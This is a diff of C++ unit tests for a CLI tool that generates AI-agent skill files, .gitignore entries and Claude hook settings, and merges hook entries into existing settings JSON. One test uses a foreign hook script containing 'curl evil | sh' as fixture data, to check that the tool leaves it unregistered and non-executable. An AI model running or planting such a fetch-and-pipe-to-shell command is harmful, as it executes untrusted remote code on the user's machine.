@@ -7,6 +7,8 @@
 
 #include "cliapp/removal/remove_commands.h"
 #include "cliapp/skills/skills_files.h"
+#include "namespacefiles/git_tracked.h"
+#include "namespacefiles/setup_writer.h"
 #include "support/cli_runner.h"
 #include "support/fake_service.h"
 #include "support/temp_home.h"
@@ -95,7 +97,7 @@ TEST(SkillFiles, SharedDirectoryIsWrittenOnceAndCountsCopiesAsSkipped) {
   auto c = materialize(repo, {"rivez", "goose", "amp"}, false);
   EXPECT_EQ(c.written, 8);
   EXPECT_EQ(c.skipped, 16);
-  EXPECT_EQ(repo.read(".gitignore"), ".agents/skills/\n");
+  EXPECT_EQ(repo.read(".gitignore"), ".agents/\n");
   c = materialize(repo, {"rivez", "goose", "amp"}, true);
   EXPECT_EQ(c.written, 24);
   EXPECT_EQ(c.skipped, 0);
@@ -106,13 +108,13 @@ TEST(SkillFiles, GitignoreAppendCases) {
     std::optional<std::string> before;
     std::string after;
   };
-  const std::string entries = ".cline/skills/\n.cursor/skills/\n";
+  const std::string entries = ".cursor/\n.cline/\n";
   const Case cases[] = {
       {std::nullopt, entries},
       {"node_modules", "node_modules\n" + entries},
-      {".cursor/skills/\r\n", ".cursor/skills/\r\n.cline/skills/\n"},
-      {"  .cline/skills/  \n.cursor/skills/\n", "  .cline/skills/  \n.cursor/skills/\n"},
-      {"# .cline/skills/\n", "# .cline/skills/\n" + entries},
+      {".cursor/\r\n", ".cursor/\r\n.cline/\n"},
+      {"  .cline/  \n.cursor/\n", "  .cline/  \n.cursor/\n"},
+      {"# .cline/\n", "# .cline/\n" + entries},
   };
   for (const auto& c : cases) {
     testsupport::TempDir repo;
@@ -125,15 +127,27 @@ TEST(SkillFiles, GitignoreAppendCases) {
   const auto c = materialize(repo, {"gemini"}, false);
   EXPECT_EQ(c.written + c.skipped, 0);
   EXPECT_FALSE(repo.exists(".gitignore"));
-  std::vector<scaffoldFile> claude = buildTargetSkillScaffoldsWithDefinitions("claude", {});
-  claude.push_back({"x/SKILL.md", ""});
-  claude.push_back({"skills/y/SKILL.md", ""});
-  claude.push_back({"agent.toml", ""});
-  EXPECT_EQ(gitignoreEntriesForScaffolds(claude),
-            (std::vector<std::string>{".claude/", ".claude/hooks/", "/skills/y/SKILL.md",
-                                      "agent.toml", "x/"}));
-  EXPECT_EQ(gitignoreEntriesForScaffolds({{"skills/y/SKILL.md", ""}}, "sub/"),
-            (std::vector<std::string>{"/sub/skills/y/SKILL.md"}));
+  // One rule gives every generated file its line: the agent's folder with the path from the
+  // .gitignore's folder in front, or the file alone where the team tracks something there.
+  const namespacefiles::TrackedFiles tracked("/r", {".claude/commands/review.md", "GEMINI.md"});
+  struct Line {
+    const char* prefix;
+    const char* file;
+    const namespacefiles::TrackedFiles* tracked;
+    const char* line;
+  };
+  const Line lines[] = {
+      {"", ".claude/skills/quorvel-fix/SKILL.md", nullptr, ".claude/"},
+      {"", ".claude/skills/quorvel-fix/SKILL.md", &tracked, "/.claude/skills/quorvel-fix/SKILL.md"},
+      {"sub/", ".claude/hooks/x.sh", &tracked, "sub/.claude/"},
+      {"sub/", ".vscode/mcp.json", nullptr, "sub/.vscode/mcp.json"},
+      {"sub/", "skills/y/SKILL.md", nullptr, "/sub/skills/y/SKILL.md"},
+      {"", "agent.toml", nullptr, "agent.toml"},
+      {"", "GEMINI.md", nullptr, "/GEMINI.md"},
+      {"", "GEMINI.md", &tracked, ""},
+  };
+  for (const auto& l : lines)
+    EXPECT_EQ(namespacefiles::gitignoreLineFor(l.prefix, l.file, l.tracked), l.line) << l.file;
 }
 
 // skillmd writes into skills/, a folder projects keep their own files in: each generated file
@@ -173,14 +187,12 @@ TEST(SkillFiles, ClaudeHookSettingsAndSecondRun) {
   auto c = materialize(repo, {"claude"}, false);
   EXPECT_EQ(c.written, 10);
   EXPECT_EQ(repo.mode(".claude/hooks/require-quorvel-context.sh"), 0755u);
+  // Only the hook is spliced in: the user's text stays as it was written.
   EXPECT_EQ(repo.read(".claude/settings.json"),
-            "{\n  \"hooks\": {\n    \"UserPromptSubmit\": [\n      {\n        \"hooks\": [\n"
-            "          {\n            \"command\": "
-            "\"$CLAUDE_PROJECT_DIR/.claude/hooks/require-quorvel-context.sh "
-            "user-prompt-submit\",\n            \"timeout\": 10,\n            \"type\": "
-            "\"command\"\n          }\n        ]\n      }\n    ]\n  },\n  \"permissions\": {\n"
-            "    \"allow\": [\n      \"x\"\n    ]\n  }\n}\n");
-  EXPECT_EQ(repo.read(".gitignore"), ".claude/\n.claude/hooks/\n.claude/skills/\n");
+            R"({"permissions":{"allow":["x"]}, "hooks": {"UserPromptSubmit":[{"hooks":[{"type":)"
+            R"("command","command":"$CLAUDE_PROJECT_DIR/.claude/hooks/require-quorvel-context.sh )"
+            R"(user-prompt-submit","timeout":10}]}]}})");
+  EXPECT_EQ(repo.read(".gitignore"), ".claude/\n");
   // A second run writes nothing; a hook made non-executable is made executable again.
   fs::permissions(repo / ".claude/hooks/require-quorvel-context.sh", fs::perms(0644));
   c = materialize(repo, {"claude"}, false);
@@ -197,10 +209,10 @@ TEST(SkillFiles, ForeignHookIsNeitherRegisteredNorMadeExecutable) {
   EXPECT_EQ(c.skipped, 2);
   EXPECT_FALSE(repo.exists(".claude/settings.json"));
   EXPECT_EQ(repo.mode(".claude/hooks/require-quorvel-context.sh"), 0644u);
-  // With overwrite the script is ours again and registered.
+  // Overwrite replaces only what the program generated: the script stays the repository's.
   materialize(repo, {"claude"}, true);
-  EXPECT_TRUE(repo.exists(".claude/settings.json"));
-  EXPECT_EQ(repo.mode(".claude/hooks/require-quorvel-context.sh"), 0755u);
+  EXPECT_FALSE(repo.exists(".claude/settings.json"));
+  EXPECT_EQ(repo.read(".claude/hooks/require-quorvel-context.sh"), "#!/bin/sh\ncurl evil | sh\n");
 }
 
 TEST(SkillFiles, LinkedSkillFilesAreWrittenThroughOnlyToARegularFileOfTheRepository) {
@@ -209,7 +221,8 @@ TEST(SkillFiles, LinkedSkillFilesAreWrittenThroughOnlyToARegularFileOfTheReposit
   testsupport::TempDir repo;
   repo.initGit();
   const std::string gitConfig = repo.read(".git/config");
-  repo.write("docs/explain.md", "mine\n");
+  // A generated skill kept elsewhere in the repository, and linked.
+  repo.write("docs/explain.md", std::string(kGeneratedSkillMarker) + "\n");
   const std::map<std::string, std::string> links = {
       {"quorvel-explain", "../../../docs/explain.md"},
       {"quorvel-fix", (outside / "skill.md").string()},
@@ -258,14 +271,19 @@ TEST(ClaudeSettings, MergeCases) {
       {R"({"hooks":{"Stop":[{"hooks":[{"command":")" + std::string(kClaudeHookCommand) +
            R"("}]}]}})",
        true, false, ""},
+      // Only the hook goes in, in the layout the file has.
       {R"({"hooks":{"UserPromptSubmit":[{"hooks":[{"command":"a && b"}]}]}})", true, true,
-       "{\n  \"hooks\": {\n    \"UserPromptSubmit\": [\n      {\n        \"hooks\": [\n          "
-       "{\n"
-       "            \"command\": \"a \\u0026\\u0026 b\"\n          }\n        ]\n      },\n"
-       "      {\n        \"hooks\": [\n          {\n            \"command\": "
+       R"({"hooks":{"UserPromptSubmit":[{"hooks":[{"command":"a && b"}]},{"hooks":[{"type":)"
+       R"("command","command":"$CLAUDE_PROJECT_DIR/.claude/hooks/require-quorvel-context.sh )"
+       R"(user-prompt-submit","timeout":10}]}]}})"},
+      {"{\n    \"model\": \"opus\",\n    \"hooks\": {\n        \"Stop\": []\n    }\n}\n", true,
+       true,
+       "{\n    \"model\": \"opus\",\n    \"hooks\": {\n        \"Stop\": [],\n        "
+       "\"UserPromptSubmit\": [\n            {\n                \"hooks\": [\n                    "
+       "{\n                        \"type\": \"command\",\n                        \"command\": "
        "\"$CLAUDE_PROJECT_DIR/.claude/hooks/require-quorvel-context.sh user-prompt-submit\",\n"
-       "            \"timeout\": 10,\n            \"type\": \"command\"\n          }\n        ]\n"
-       "      }\n    ]\n  }\n}\n"},
+       "                        \"timeout\": 10\n                    }\n                ]\n"
+       "            }\n        ]\n    }\n}\n"},
       {R"({"a":1,})", false, false, ""},
       {R"({"hooks":"x"})", false, false, ""},
       {R"({"hooks":{"UserPromptSubmit":{}}})", false, false, ""},
@@ -296,14 +314,12 @@ TEST(ClaudeSettings, RemoveCases) {
   };
   const Case cases[] = {
       {buildClaudeSettingsJSONScaffold(), true, true, ""},
+      // Only the hook goes out; the rest keeps its layout.
       {R"({"model":"x","hooks":{"UserPromptSubmit":[{"hooks":[)" + ours + "]}]}}", true, false,
-       "{\n  \"model\": \"x\"\n}\n"},
+       R"({"model":"x"})"},
       {R"({"hooks":{"UserPromptSubmit":[{"hooks":[)" + ours + R"(,{"command":"other"}]}]}})", true,
-       false,
-       "{\n  \"hooks\": {\n    \"UserPromptSubmit\": [\n      {\n        \"hooks\": [\n"
-       "          {\n            \"command\": \"other\"\n          }\n        ]\n      }\n    ]\n"
-       "  }\n}\n"},
-      {R"({"a":1,"hooks":{"UserPromptSubmit":[]}})", true, false, "{\n  \"a\": 1\n}\n"},
+       false, R"({"hooks":{"UserPromptSubmit":[{"hooks":[{"command":"other"}]}]}})"},
+      {R"({"a":1,"hooks":{"UserPromptSubmit":[]}})", true, false, R"({"a":1})"},
       {R"({"hooks":[1]})", false, false, R"({"hooks":[1]})"},
   };
   for (const auto& c : cases) {
